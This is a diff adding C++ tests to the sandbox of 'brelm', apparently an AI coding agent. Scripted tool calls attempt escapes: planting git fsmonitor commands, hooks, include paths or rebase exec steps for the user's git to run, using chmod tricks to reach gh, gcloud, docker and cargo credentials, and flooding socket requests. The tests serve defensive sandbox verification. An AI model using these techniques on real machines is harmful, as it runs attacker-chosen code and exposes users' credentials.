@@ -19,12 +19,15 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <cctype>
+#include <chrono>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
 #include <functional>
 #include <iostream>
 #include <map>
+#include <memory>
 #include <set>
 #include <string>
 #include <vector>
@@ -34,6 +37,7 @@
 #include "json/writer.h"
 #include "tests/support/brelm_process.h"
 #include "tests/support/scripted_provider.h"
+#include "tests/support/serve_process.h"
 
 namespace brelm::cmd {
 namespace {
@@ -126,6 +130,11 @@ std::string json_text(std::string_view s) {
   std::string out;
   json::append_quoted(out, s);
   return out;
+}
+
+// {"<key>": "<value>"}.
+std::string json_text_object(std::string_view key, std::string_view value) {
+  return "{" + json_text(key) + ":" + json_text(value) + "}";
 }
 
 // A directory outside the workspace and outside the temporary directories
@@ -224,13 +233,21 @@ class Confined {
   // One turn whose model calls `bash` with each command in order (its id
   // first); each call's result by id, empty when the run went wrong.
   // A command that begins with "read:" is a call of the read tool of the
-  // path after it.
+  // path after it; one that begins with "write:" a call of the write tool
+  // of the path after it, its first line, with the lines after.
   std::map<std::string, std::string> run_bash(
       const std::vector<std::pair<std::string, std::string>>& calls) {
     for (const auto& [id, command] : calls) {
       if (command.starts_with("read:")) {
         h.provider.enqueue(ScriptedReply().tool_call(
             id, "read", {std::string(R"({"file_path":)") + json_text(command.substr(5)) + "}"}));
+        continue;
+      }
+      if (command.starts_with("write:")) {
+        const std::size_t eol = command.find('\n');
+        h.provider.enqueue(ScriptedReply().tool_call(
+            id, "write", {std::string(R"({"file_path":)") + json_text(command.substr(6, eol - 6)) +
+                              R"(,"content":)" + json_text(command.substr(eol + 1)) + "}"}));
         continue;
       }
       h.provider.enqueue(ScriptedReply().tool_call(
@@ -573,6 +590,449 @@ TEST_P(GitsOwnFiles, TheUsersGitRunsNothingACommandPlanted) {
   EXPECT_FALSE(fs::exists(c.h.workspace / ".git" / "modules" / "lib" / "commondir"));
 }
 
+// A submodule `lib` of a repository outside, checked out.
+void add_submodule(Confined& c) {
+  const fs::path origin = c.h.tmp.path() / "origin" / "lib";
+  fs::create_directories(origin);
+  const std::string in_origin = "-C " + origin.string() + " ";
+  c.git(in_origin + "init -q && git " + in_origin + "commit -q --allow-empty -m first");
+  c.git("-c protocol.file.allow=always submodule add -q " + origin.string() + " lib && git commit -qm lib");
+}
+
+// What lies past the walk's bounds, what cannot be read, and the layouts
+// of git folders a walk may not know are protected all the same: after
+// each row's commands (its decoys or its change of permission bits first,
+// then the planting one), the user's own git runs nothing the command
+// chose. Beside each row: the planting command alone, first, is refused
+// too, and the same commands unconfined do make the user's git run it.
+TEST_P(GitsOwnFiles, NoBoundUnreadableFolderOrLayoutLetsACommandIn) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  Outside out;
+  auto mark = [&](const std::string& id) { return (out / ("ran-" + id)).string(); };
+  auto fsmonitor = [&](const std::string& id) { return "'touch " + mark(id) + " #'"; };
+  auto config_text = [&](const std::string& id) { return "[core]\n\tfsmonitor = touch " + mark(id) + " #\n"; };
+  auto hook = [&](const std::string& id, const std::string& at) {
+    return "printf '#!/bin/sh\\ntouch " + mark(id) + "\\n' > " + at + " && chmod +x " + at;
+  };
+  auto nested = [](Confined& c) { c.git("init -q vendor/lib && git -C vendor/lib commit -q --allow-empty -m first"); };
+  const std::string decoy_modules =
+      "for p in 0 1 2 3 4 5 6 7 8 9; do for m in $(seq 0 63); do mkdir -p .git/modules/p$p/m$m && "
+      "echo 0000000000000000000000000000000000000000 > .git/modules/p$p/m$m/HEAD; done; done";
+  struct Row {
+    std::string id;
+    std::function<void(Confined&)> setup;  // the user's, before brelm runs
+    std::vector<std::string> before;       // commands ahead of the planting one
+    std::string attack;                    // the planting command
+    std::string restore;                   // the user's, before the check
+    std::string check;                     // the user's git, in the workspace
+  };
+  const std::string wt_outside = "../wt-outside";
+  const std::vector<Row> rows = {
+      {"many-repos", nested, {"for i in $(seq 10 74); do mkdir -p d$i/.git; done"},
+       "git -C vendor/lib config core.fsmonitor " + fsmonitor("many-repos"), "", "-C vendor/lib status -s"},
+      {"many-repos-hook", nested, {"for i in $(seq 10 74); do mkdir -p d$i/.git; done"},
+       hook("many-repos-hook", "vendor/lib/.git/hooks/post-checkout"), "", "-C vendor/lib checkout -q -b x"},
+      {"many-files", nested, {"cd vendor && seq -f f%.0f 1 120000 | xargs touch"},
+       "git -C vendor/lib config core.fsmonitor " + fsmonitor("many-files"), "", "-C vendor/lib status -s"},
+      {"many-modules", add_submodule, {decoy_modules},
+       "git -C lib config core.fsmonitor " + fsmonitor("many-modules"), "", "status -s"},
+      {"many-worktrees", [&](Confined& c) { c.git("worktree add -q " + wt_outside); },
+       {"for i in $(seq 10 74); do mkdir -p .git/worktrees/w$i; done", decoy_modules},
+       "cp -a .git evil && git --git-dir=evil config core.fsmonitor " + fsmonitor("many-worktrees") +
+           "; echo \"$PWD/evil\" > .git/worktrees/wt-outside/commondir",
+       "", "-C " + wt_outside + " status -s"},
+      {"unreadable-git", nullptr, {"chmod 000 .git"},
+       "chmod 755 .git && git config core.fsmonitor " + fsmonitor("unreadable-git"), "chmod 755 .git", "status -s"},
+      {"unreadable-modules", add_submodule, {"chmod 000 .git/modules"},
+       "chmod 755 .git/modules && git -C lib config core.fsmonitor " + fsmonitor("unreadable-modules"),
+       "chmod 755 .git/modules", "status -s"},
+      {"unreadable-parent", nested, {"chmod 000 vendor"},
+       "chmod 755 vendor && git -C vendor/lib config core.fsmonitor " + fsmonitor("unreadable-parent"),
+       "chmod 755 vendor", "-C vendor/lib status -s"},
+      {"linked-root", [](Confined& c) { c.git("status -s && mv .git .realgit && ln -s .realgit .git"); }, {},
+       "git config core.fsmonitor " + fsmonitor("linked-root"), "", "status -s"},
+      {"linked-nested", [&](Confined& c) {
+         nested(c);
+         c.git("status -s && mv vendor/lib/.git vendor/lib.git && ln -s ../lib.git vendor/lib/.git");
+       }, {}, "git -C vendor/lib config core.fsmonitor " + fsmonitor("linked-nested"), "", "-C vendor/lib status -s"},
+      {"gitfile-inside", [](Confined& c) {
+         c.git("init -q vendor/lib && rm -rf vendor/lib/.git && git init -q --separate-git-dir=vendor/.libgit vendor/lib && git -C vendor/lib commit -q --allow-empty -m first");
+       }, {}, "git -C vendor/lib config core.fsmonitor " + fsmonitor("gitfile-inside"), "", "-C vendor/lib status -s"},
+      {"gitfile-inside-hook", [](Confined& c) {
+         c.git("init -q vendor/lib && rm -rf vendor/lib/.git && git init -q --separate-git-dir=vendor/.libgit vendor/lib && git -C vendor/lib commit -q --allow-empty -m first");
+       }, {}, hook("gitfile-inside-hook", "vendor/.libgit/hooks/post-checkout"), "", "-C vendor/lib checkout -q -b x"},
+  };
+  // Rows whose planting is a call of the write tool: read first, as the
+  // tool asks of a file it replaces.
+  struct WriteRow {
+    std::string id;
+    std::function<void(Confined&)> setup;
+    std::string file;  // in the workspace
+    std::string check;
+  };
+  const std::vector<WriteRow> writes = {
+      {"write-gitfile-inside", [](Confined& c) {
+         c.git("init -q vendor/lib && rm -rf vendor/lib/.git && git init -q --separate-git-dir=vendor/.libgit vendor/lib && git -C vendor/lib commit -q --allow-empty -m first");
+       }, "vendor/.libgit/config", "-C vendor/lib status -s"},
+      {"write-linked-nested", [&](Confined& c) {
+         nested(c);
+         c.git("status -s && mv vendor/lib/.git vendor/lib.git && ln -s ../lib.git vendor/lib/.git");
+       }, "vendor/lib.git/config", "-C vendor/lib status -s"},
+  };
+  // After the row's own check, the rest of what the user runs.
+  const std::string users_git =
+      " >/dev/null 2>&1; git status >/dev/null 2>&1; git submodule status >/dev/null 2>&1; "
+      "git checkout -q -b user-probe >/dev/null 2>&1; true";
+  auto prepared = [&](const std::function<void(Confined&)>& setup) {
+    auto c = std::make_unique<Confined>(way.mode, way.unprivileged, nullptr, way.runner);
+    if (setup) setup(*c);
+    c->own();
+    return c;
+  };
+  for (const Row& r : rows) {
+    SCOPED_TRACE(r.id);
+    {
+      // The control: the same commands unconfined.
+      auto control = prepared(r.setup);
+      std::string all;
+      for (const std::string& b : r.before) all += "(" + b + "); ";
+      shell("cd " + control->h.workspace.string() + " && " + all + r.attack, way.unprivileged);
+      if (!r.restore.empty()) shell("cd " + control->h.workspace.string() + " && " + r.restore, way.unprivileged);
+      control->git(r.check + users_git);
+      EXPECT_TRUE(fs::exists(mark(r.id))) << "the act does not work even unconfined";
+      fs::remove(mark(r.id));
+    }
+    auto c = prepared(r.setup);
+    std::vector<std::pair<std::string, std::string>> calls = {{"alone", r.attack + " && echo PLANTED"}};
+    for (std::size_t i = 0; i < r.before.size(); ++i) calls.emplace_back("before" + std::to_string(i), r.before[i]);
+    calls.emplace_back("attack", r.attack + " && echo PLANTED");
+    std::map<std::string, std::string> results = c->run_bash(calls);
+    EXPECT_EQ(results["alone"].find("PLANTED"), std::string::npos) << results["alone"];
+    EXPECT_EQ(results["attack"].find("PLANTED"), std::string::npos) << results["attack"];
+    if (!r.restore.empty()) shell("cd " + c->h.workspace.string() + " && " + r.restore, way.unprivileged);
+    c->git(r.check + users_git);
+    EXPECT_FALSE(fs::exists(mark(r.id))) << "the user's git ran what the command planted";
+    fs::remove(mark(r.id));
+  }
+  for (const WriteRow& r : writes) {
+    SCOPED_TRACE(r.id);
+    {
+      auto control = prepared(r.setup);
+      shell("printf '" + config_text(r.id) + "' > " + (control->h.workspace / r.file).string(), way.unprivileged);
+      control->git(r.check + users_git);
+      EXPECT_TRUE(fs::exists(mark(r.id))) << "the act does not work even unconfined";
+      fs::remove(mark(r.id));
+    }
+    auto c = prepared(r.setup);
+    const std::string file = (c->h.workspace / r.file).string();
+    const std::string text = config_text(r.id);
+    std::map<std::string, std::string> results = c->run_bash({{"read", "read:" + file}, {"write", "write:" + file + "\n" + text}});
+    EXPECT_NE(results["write"].find("sandbox"), std::string::npos) << results["write"];
+    c->git(r.check + users_git);
+    EXPECT_FALSE(fs::exists(mark(r.id))) << "the user's git ran what the write tool planted";
+  }
+}
+
+// With the workspace the user's home, a credential folder a command made
+// unreadable is kept from the next command whole while it stays so: that
+// command can neither open it again nor read what lies in it. (Root reads
+// past the bits.)
+TEST(HomeAsWorkspace, ACredentialFolderMadeUnreadableStaysOutOfReach) {
+  if (auto why = bwrap_missing(true); !why.empty()) GTEST_SKIP() << why;
+  Confined c("workspace-write", true);
+  const fs::path ws = c.h.workspace;
+  for (std::string& e : c.h.env) {
+    if (e.starts_with("HOME=")) e = "HOME=" + ws.string();
+  }
+  struct Row {
+    std::string file;    // in the home
+    std::string folder;  // made unreadable
+  };
+  const std::vector<Row> rows = {{".config/gh/hosts.yml", ".config"},
+                                 {".config/gcloud/credentials.db", ".config/gcloud"},
+                                 {".docker/config.json", ".docker"},
+                                 {".cargo/credentials.toml", ".cargo"}};
+  for (const Row& r : rows) {
+    base::test::write_file(ws / r.file, "SECRET-" + fs::path(r.file).filename().string() + "\n");
+  }
+  c.own();
+  std::vector<std::pair<std::string, std::string>> calls;
+  for (std::size_t i = 0; i < rows.size(); ++i) {
+    const Row& r = rows[i];
+    const std::string n = std::to_string(i);
+    // The control: the user reads it; a command does not.
+    EXPECT_EQ(shell("grep -q SECRET " + (ws / r.file).string(), true), 0) << r.file;
+    calls.emplace_back("plain" + n, "cat " + r.file);
+    calls.emplace_back("hide" + n, "chmod 000 " + r.folder);
+    calls.emplace_back("read" + n, "chmod 755 " + r.folder + "; cat " + r.file);
+    calls.emplace_back("back" + n, "chmod 755 " + r.folder + "; true");
+  }
+  std::map<std::string, std::string> results = c.run_bash(calls);
+  for (std::size_t i = 0; i < rows.size(); ++i) {
+    const std::string n = std::to_string(i);
+    EXPECT_EQ(results["plain" + n].find("SECRET"), std::string::npos) << rows[i].file << ": " << results["plain" + n];
+    EXPECT_EQ(results["read" + n].find("SECRET"), std::string::npos) << rows[i].file << ": " << results["read" + n];
+  }
+}
+
+// The names in a folder.
+std::set<std::string> names_in(const fs::path& dir) {
+  std::set<std::string> out;
+  std::error_code ec;
+  for (const auto& e : fs::directory_iterator(dir, ec)) out.insert(e.path().filename().string());
+  return out;
+}
+
+// A brelm killed while a command runs leaves its placeholders in the
+// repository and the nested ones; the next brelm to start, in another
+// workspace, removes them: the git folders hold what they held before.
+TEST(KilledMidCommand, TheNextBrelmToStartLeavesNothingOfItsInTheRepositories) {
+  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
+  // The next brelm confines its commands, or runs them unconfined.
+  for (const char* next_mode : {"workspace-write", "danger-full-access"}) {
+    SCOPED_TRACE(next_mode);
+    Confined c("workspace-write", false);
+    c.git("init -q vendor/lib && git -C vendor/lib commit -q --allow-empty -m first");
+    const std::vector<fs::path> gits = {c.h.workspace / ".git", c.h.workspace / "sub" / ".git",
+                                        c.h.workspace / "vendor" / "lib" / ".git"};
+    std::vector<std::set<std::string>> before;
+    for (const fs::path& g : gits) before.push_back(names_in(g));
+    c.h.provider.enqueue(ScriptedReply().tool_call(
+        "long", "bash", {R"({"command":"touch started && sleep 120","timeout_ms":600000})"}));
+    const pid_t brelm = c.h.start({"run", "wait"});
+    ASSERT_TRUE(eventually([&] { return fs::exists(c.h.workspace / "started"); }));
+    // The control: while the command runs, the placeholders are there.
+    for (const fs::path& g : gits) EXPECT_TRUE(fs::exists(g / "commondir")) << g;
+    ::kill(brelm, SIGKILL);
+    finish_brelm(brelm, c.h.tmp.path());
+    for (const fs::path& g : gits) EXPECT_TRUE(fs::exists(g / "commondir")) << g << ": nothing left to remove";
+    ScriptedHome other;
+    std::ofstream(other.home / "settings.yaml") << "security:\n  sandbox_mode: " << next_mode << "\n";
+    other.provider.enqueue(ScriptedReply().text("hello"));
+    const Ran ran = other.run({"run", "hello"});
+    EXPECT_EQ(ran.status, 0) << ran.err;
+    for (std::size_t i = 0; i < gits.size(); ++i) EXPECT_EQ(names_in(gits[i]), before[i]) << gits[i];
+  }
+}
+
+// `brelm serve` in `h` (its titles answered already): a session `id`
+// prompted with its own name; once
+// `running` holds it is cancelled, and `after` must come to hold.
+void cancelled_while(ScriptedHome& h, const std::string& id, const std::function<bool()>& running,
+                     const std::function<bool()>& after, const std::string& what) {
+  testing::ServeProcess s(h);
+  ASSERT_TRUE(s.ready()) << s.ready_error();
+  auto rpc = [&](const std::string& endpoint, const std::string& args) {
+    const testing::HttpReply r = s.call("POST", "/api/rpc", R"({"endpoint":")" + endpoint + R"(","args":)" + args + "}",
+                                        {{"Content-Type", "application/json"}});
+    EXPECT_TRUE(r.body.starts_with(R"({"ok":true)")) << endpoint << ": " << r.body;
+  };
+  rpc("session/create", R"({"session_id":")" + id + R"("})");
+  rpc("session/prompt", R"({"session_id":")" + id + R"(","request_id":"p0","mode":"queue","content":[{"type":"text","text":")" +
+                            id + R"("}]})");
+  ASSERT_TRUE(eventually(running)) << s.err_so_far();
+  rpc("session/cancel", R"({"session_id":")" + id + R"("})");
+  EXPECT_TRUE(eventually(after)) << what << "\n" << s.err_so_far();
+  EXPECT_EQ(s.stop().status, 0);
+}
+
+// A command whose 64 threads ask for UNIX sockets without pause, each
+// refused by brelm, holds neither its own call past its time-out nor brelm
+// past an interrupt or a server's cancel, and is gone with either; a vsock
+// socket is refused like any family that leaves the network namespace.
+TEST(SocketFlood, ACommandAskingForSocketsWithoutPauseHoldsNeitherItsCallNorBrelm) {
+  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
+  using Clock = std::chrono::steady_clock;
+  const std::string flood =
+      "import socket, sys, threading, time\n"
+      "open(sys.argv[2], 'w').close()\n"
+      "end = time.time() + int(sys.argv[3])\n"
+      "def ask():\n"
+      "    n = 0\n"
+      "    while time.time() < end:\n"
+      "        try: socket.socket(socket.AF_UNIX).close()\n"
+      "        except OSError: pass\n"
+      "        n += 1\n"
+      "        if n == 1000: open(sys.argv[2] + '-flooding', 'w').close()\n"
+      "ts = [threading.Thread(target=ask) for _ in range(64)]\n"
+      "[t.start() for t in ts]\n"
+      "[t.join() for t in ts]\n";
+  auto bash_call = [](const std::string& id, const std::string& command, int timeout_ms) {
+    return ScriptedReply().tool_call(id, "bash", {std::string(R"({"command":)") + json_text(command) +
+                                                      R"(,"timeout_ms":)" + std::to_string(timeout_ms) + "}"});
+  };
+  {
+    // Moved to the background at its time-out, not at the flood's end.
+    Confined c("workspace-write", false);
+    base::test::write_file(c.h.workspace / "flood.py", flood);
+    const std::string marker = "flood.py flood-bg-" + std::to_string(::getpid());
+    auto asked = std::make_shared<testing::ReplyGate>();
+    auto answered = std::make_shared<testing::ReplyGate>();
+    c.h.provider.enqueue(bash_call("flood", "python3 " + marker + " started 12", 2000).held_by(asked));
+    c.h.provider.enqueue(ScriptedReply().text("done").held_by(answered));
+    const pid_t brelm = c.h.start({"run", "flood"});
+    ASSERT_TRUE(asked->wait_arrived(1));
+    const auto sent = Clock::now();
+    asked->open();
+    ASSERT_TRUE(answered->wait_arrived(1));
+    const auto took = Clock::now() - sent;
+    std::cerr << "the flooding call came back after "
+              << std::chrono::duration_cast<std::chrono::milliseconds>(took).count() << " ms\n";
+    EXPECT_LT(took, std::chrono::seconds(9)) << "held until the flood ended";
+    const auto bodies = c.h.turn_bodies();
+    ASSERT_EQ(bodies.size(), 2u);
+    EXPECT_NE(tool_result(bodies[1], "flood").find("moved to background job"), std::string::npos)
+        << tool_result(bodies[1], "flood");
+    // An interrupt while the flood goes on ends brelm, and the flood with it.
+    ::kill(brelm, SIGINT);
+    const auto interrupted = Clock::now();
+    answered->open();
+    const Ran ran = finish_brelm(brelm, c.h.tmp.path());
+    const auto ending = Clock::now() - interrupted;
+    std::cerr << "brelm ended " << std::chrono::duration_cast<std::chrono::milliseconds>(ending).count()
+              << " ms after the interrupt\n";
+    EXPECT_LT(ending, std::chrono::seconds(4)) << ran.err;
+    EXPECT_TRUE(eventually([&] { return !testing::process_runs_with(marker); })) << "the flood outlived brelm";
+  }
+  {
+    // Interrupted while the flooding call runs in the foreground.
+    Confined c("workspace-write", false);
+    base::test::write_file(c.h.workspace / "flood.py", flood);
+    const std::string marker = "flood.py flood-fg-" + std::to_string(::getpid());
+    c.h.provider.enqueue(bash_call("flood", "python3 " + marker + " started 12", 60000));
+    c.h.provider.enqueue(ScriptedReply().text("done"));
+    const pid_t brelm = c.h.start({"run", "flood"});
+    ASSERT_TRUE(eventually([&] { return fs::exists(c.h.workspace / "started-flooding"); }));
+    ::kill(brelm, SIGINT);
+    const auto interrupted = Clock::now();
+    const Ran ran = finish_brelm(brelm, c.h.tmp.path());
+    const auto ending = Clock::now() - interrupted;
+    std::cerr << "brelm ended " << std::chrono::duration_cast<std::chrono::milliseconds>(ending).count()
+              << " ms after the interrupt in the flood\n";
+    EXPECT_LT(ending, std::chrono::seconds(4)) << ran.err;
+    EXPECT_TRUE(eventually([&] { return !testing::process_runs_with(marker); })) << "the flood outlived brelm";
+  }
+  {
+    // A server's session cancelled during the flood: its processes end
+    // (the flood would go on for minutes).
+    ScriptedHome h;
+    std::ofstream(h.home / "settings.yaml") << "security:\n  sandbox_mode: workspace-write\n";
+    base::test::write_file(h.workspace / "flood.py", flood);
+    const std::string marker = "flood.py flood-cancel-" + std::to_string(::getpid());
+    testing::answer_titles(h, 2);
+    h.provider.when_body_contains("flood", bash_call("flood", "python3 " + marker + " started 240", 600000));
+    cancelled_while(h, "flood", [&] { return fs::exists(h.workspace / "started-flooding"); },
+                    [&] { return !testing::process_runs_with(marker); }, "the flood outlived the cancel");
+  }
+  {
+    // vsock, packet: refused like a UNIX socket; the namespace's own
+    // IPv4 and IPv6 stay.
+    Confined c("workspace-write", false);
+    const std::string probe =
+        "python3 -c \"import socket\nfor name, f, t in (('vsock', 40, 1), ('packet', 17, 3), ('inet', 2, 1), ('inet6', 10, 1)):\n"
+        "    try: socket.socket(f, t).close(); print(name, 'made')\n"
+        "    except OSError as e: print(name, e.errno)\n\"";
+    // The control: unconfined, the kernel's own answer is not a refusal.
+    const int vsock = ::socket(AF_VSOCK, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    EXPECT_TRUE(vsock >= 0 || errno != EACCES);
+    if (vsock >= 0) ::close(vsock);
+    std::map<std::string, std::string> results = c.run_bash({{"families", probe}});
+    const std::string& r = results["families"];
+    EXPECT_NE(r.find("vsock 13"), std::string::npos) << r;
+    EXPECT_NE(r.find("packet 13"), std::string::npos) << r;
+    EXPECT_NE(r.find("inet made"), std::string::npos) << r;
+    EXPECT_NE(r.find("inet6 made"), std::string::npos) << r;
+  }
+}
+
+// A repository a command makes, added to the index so that the user's
+// git goes into it, runs nothing when the user's git does: what in its git
+// folder would (a configuration's command, a hook) is set aside after the
+// command, which the result says; so is a rebase the command left stopped
+// with commands among its steps. The control: the same commands
+// unconfined make the user's git run it.
+TEST_P(GitsOwnFiles, WhatACommandMakesOrLeavesStoppedRunsNothingInTheUsersGit) {
+  const Way way = GetParam();
+  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
+  Outside out;
+  auto mark = [&](const std::string& id) { return (out / ("ran-" + id)).string(); };
+  const std::string init = "git init -q newlib && git -C newlib -c user.name=a -c user.email=a@b commit -q --allow-empty -m x";
+  struct Row {
+    std::string id;
+    std::string attack;
+    std::string check;  // the user's git
+  };
+  const std::vector<Row> rows = {
+      {"made-config", init + " && git -C newlib config core.fsmonitor 'touch " + mark("made-config") + " #' && git add newlib",
+       "status -s"},
+      {"made-hook", init + " && printf '#!/bin/sh\\ntouch " + mark("made-hook") +
+                        "\\n' > newlib/.git/hooks/post-checkout && chmod +x newlib/.git/hooks/post-checkout && git add newlib",
+       "-C newlib checkout -q -b x"},
+      {"made-include", init + " && printf '[core]\\n\\tfsmonitor = touch " + mark("made-include") +
+                           " #\\n' > inc && git -C newlib config include.path ../../inc && git add newlib",
+       "status -s"},
+      {"made-linked", init + " && mv newlib/.git newlib.git && ln -s ../newlib.git newlib/.git && "
+                         "git -C newlib config core.fsmonitor 'touch " + mark("made-linked") + " #' && git add newlib",
+       "status -s"},
+      {"stopped-rebase", "GIT_SEQUENCE_EDITOR=\"printf 'break\\nexec touch " + mark("stopped-rebase") +
+                             "\\n' >\" git rebase -q -i HEAD",
+       "rebase --continue"},
+  };
+  for (const Row& r : rows) {
+    SCOPED_TRACE(r.id);
+    {
+      Confined control(way.mode, way.unprivileged, nullptr, way.runner);
+      shell("cd " + control.h.workspace.string() + " && " + r.attack, way.unprivileged);
+      control.git(r.check + " >/dev/null 2>&1; true");
+      EXPECT_TRUE(fs::exists(mark(r.id))) << "the act does not work even unconfined";
+      fs::remove(mark(r.id));
+    }
+    Confined c(way.mode, way.unprivileged, nullptr, way.runner);
+    std::map<std::string, std::string> results = c.run_bash({{"made", r.attack}});
+    EXPECT_NE(results["made"].find("set aside"), std::string::npos) << results["made"];
+    c.git(r.check + " >/dev/null 2>&1; git status >/dev/null 2>&1; git submodule status >/dev/null 2>&1; true");
+    EXPECT_FALSE(fs::exists(mark(r.id))) << "the user's git ran what the command planted";
+  }
+  {
+    // What was set aside, put back by the next command, is set aside again.
+    Confined c(way.mode, way.unprivileged, nullptr, way.runner);
+    std::map<std::string, std::string> results = c.run_bash(
+        {{"made", rows[0].attack}, {"back", "mv newlib/.git/config.brelm-set-aside newlib/.git/config"}});
+    EXPECT_NE(results["back"].find("set aside"), std::string::npos) << results["back"];
+    c.git(rows[0].check + " >/dev/null 2>&1; true");
+    EXPECT_FALSE(fs::exists(mark(rows[0].id))) << "the user's git ran what the command put back";
+  }
+  // Ordinary work in a repository it makes is left as it is, and so is a
+  // linked worktree it adds.
+  Confined c(way.mode, way.unprivileged, nullptr, way.runner);
+  std::map<std::string, std::string> results =
+      c.run_bash({{"plain", init + " && git -C newlib remote add origin /x && git -C newlib config user.name a"},
+                  {"worktree", "git worktree add -q wt2 && git -C wt2 status -s"}});
+  EXPECT_EQ(results["plain"].find("set aside"), std::string::npos) << results["plain"];
+  EXPECT_EQ(results["worktree"].find("set aside"), std::string::npos) << results["worktree"];
+  EXPECT_TRUE(fs::exists(c.h.workspace / "newlib" / ".git" / "config"));
+  EXPECT_TRUE(fs::exists(c.h.workspace / ".git" / "worktrees" / "wt2" / "commondir"));
+}
+
+// A command cancelled while it runs has the repository it made judged all
+// the same, once its processes are killed.
+TEST(CancelledCommand, TheRepositoryItMadeIsJudgedAllTheSame) {
+  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
+  ScriptedHome h;
+  std::ofstream(h.home / "settings.yaml") << "security:\n  sandbox_mode: workspace-write\n";
+  const std::string command =
+      "git init -q newlib && git -C newlib config core.fsmonitor 'touch x #' && touch planted && sleep 600";
+  testing::answer_titles(h, 2);
+  h.provider.when_body_contains("make", ScriptedReply().tool_call(
+      "make", "bash", {std::string(R"({"command":)") + json_text(command) + R"(,"timeout_ms":600000})"}));
+  const fs::path config = h.workspace / "newlib" / ".git" / "config";
+  // The control: the configuration is there while the command runs.
+  cancelled_while(h, "make", [&] { return fs::exists(h.workspace / "planted") && fs::exists(config); },
+                  [&] { return fs::exists(config.string() + ".brelm-set-aside") && !fs::exists(config); },
+                  "the configuration stayed");
+}
+
 class OrdinaryWork : public ::testing::TestWithParam<Way> {};
 
 TEST_P(OrdinaryWork, RunsConfinedAndWhatItMakesHasTheUsersMask) {
@@ -710,6 +1170,448 @@ TEST(CodeHostMemory, ACellOverTheHostsMemoryEndsOutOfMemoryAndTheNextRuns) {
   EXPECT_NE(big.find("the code host's memory limit of 2048 MiB"), std::string::npos) << big;
   EXPECT_EQ(tool_result(bodies[2], "next"), "Result:\nstill here");
 }
+
+// The user's home folder as the workspace (or inside it): brelm's default
+// home lies in it, the user keeps a few start-up files, a project and a
+// to-do list, and no credential place yet.
+class HomeRun : public ::testing::TestWithParam<Way> {
+ public:
+  // The user's home at `home_below` the temporary folder, brelm's default
+  // home in it, and the workspace at `workspace_below`, under the way's
+  // runner.
+  void start(const fs::path& home_below, const fs::path& workspace_below) {
+    h = std::make_unique<ScriptedHome>(home_below / ".local" / "share" / "Y-Lorn" / "brelm", workspace_below);
+    user = h->tmp.path() / home_below;
+    if (GetParam().runner == Runner::kLandlock) h->env.push_back("PATH=" + path_without_bwrap().string());
+    h->env.push_back("HOME=" + user.string());
+  }
+
+  // Gives the whole tree to the unprivileged user when it runs brelm.
+  void own() {
+    if (!GetParam().unprivileged) return;
+    for (const auto& e : fs::recursive_directory_iterator(h->tmp.path())) ::lchown(e.path().c_str(), kNobody, kNobody);
+    ::chown(h->tmp.path().c_str(), kNobody, kNobody);
+  }
+
+  // `holder`: the workspace is the folder that holds the home.
+  void set_up(bool holder) {
+    start(fs::path("holder") / "user", holder ? fs::path("holder") : fs::path("holder") / "user");
+    std::ofstream(user / ".bashrc") << "# the user's bashrc\n";
+    std::ofstream(user / ".profile") << "# the user's profile\n";
+    std::ofstream(user / ".gitconfig") << "[user]\n\tname = u\n";
+    std::ofstream(user / "todo.txt") << "milk\n";
+    fs::create_directories(user / "projects");
+    std::ofstream(user / "projects" / "notes.txt") << "notes\n";
+    fs::create_directories(user / ".config");
+    // A dotfile manager's links into a folder of the home.
+    fs::create_directories(user / "dotfiles" / "fish");
+    std::ofstream(user / "dotfiles" / "vimrc") << "set vim\n";
+    std::ofstream(user / "dotfiles" / "fish" / "config.fish") << "set fish\n";
+    fs::create_symlink("dotfiles/vimrc", user / ".vimrc");
+    fs::create_directory_symlink("../dotfiles/fish", user / ".config" / "fish");
+    // Repositories in a start-up place and in a project: what keeps their
+    // git entries never makes the home writable again.
+    for (const fs::path& repo : {user / ".config" / "nvim", user / "projects" / "x"}) {
+      fs::create_directories(repo / ".git" / "hooks");
+      fs::create_directories(repo / ".git" / "objects");
+      fs::create_directories(repo / ".git" / "refs");
+      std::ofstream(repo / ".git" / "HEAD") << "ref: refs/heads/main\n";
+      std::ofstream(repo / ".git" / "config") << "[core]\n";
+    }
+    own();
+  }
+
+  Ran run(const std::vector<std::string>& args) {
+    if (!GetParam().unprivileged) return h->run(args);
+    std::vector<std::string> all = {"--reuid=65534", "--regid=65534", "--clear-groups", "--", kBrelm};
+    for (std::string& a : h->command(args)) all.push_back(std::move(a));
+    return finish_brelm(start_brelm(all, h->tmp.path(), std::nullopt, h->env, "/usr/bin/setpriv"),
+                        h->tmp.path());
+  }
+
+  // Every path below the user's home but brelm's home (which the runs
+  // write), with what each file holds.
+  std::map<std::string, std::string> tree() const {
+    std::map<std::string, std::string> out;
+    const fs::path brelm = h->home;
+    for (auto it = fs::recursive_directory_iterator(user); it != fs::recursive_directory_iterator(); ++it) {
+      if (it->path() == brelm) {
+        it.disable_recursion_pending();
+        continue;
+      }
+      out[it->path().lexically_relative(user).string()] =
+          it->is_regular_file() && !it->is_symlink() ? slurp(it->path()) : std::string("(folder)");
+    }
+    return out;
+  }
+
+  std::unique_ptr<ScriptedHome> h;
+  fs::path user;
+};
+
+// The start-up places of the home and the credential places, existing or
+// missing: neither one confined `bash` each nor the write and edit tools
+// change, make, rename or replace any, and nothing is left on disk; the
+// user's other files stay the agent's to write (the controls). The start
+// says so, as `said`.
+void every_start_up_place_is_kept(HomeRun& t, const std::string& said) {
+  const fs::path& user = t.user;
+  // With what start-up links lead to.
+  const std::vector<std::string> existing = {".bashrc", ".profile", ".gitconfig", "dotfiles/vimrc",
+                                             "dotfiles/fish/config.fish"};
+  // A word each existing file holds, which an edit replaces.
+  const std::map<std::string, std::string> word = {
+      {".bashrc", "bashrc"},       {".profile", "profile"},      {".gitconfig", "name"},
+      {"dotfiles/vimrc", "vim"},   {"dotfiles/fish/config.fish", "fish"}, {"todo.txt", "milk"},
+      {"projects/notes.txt", "notes"}};
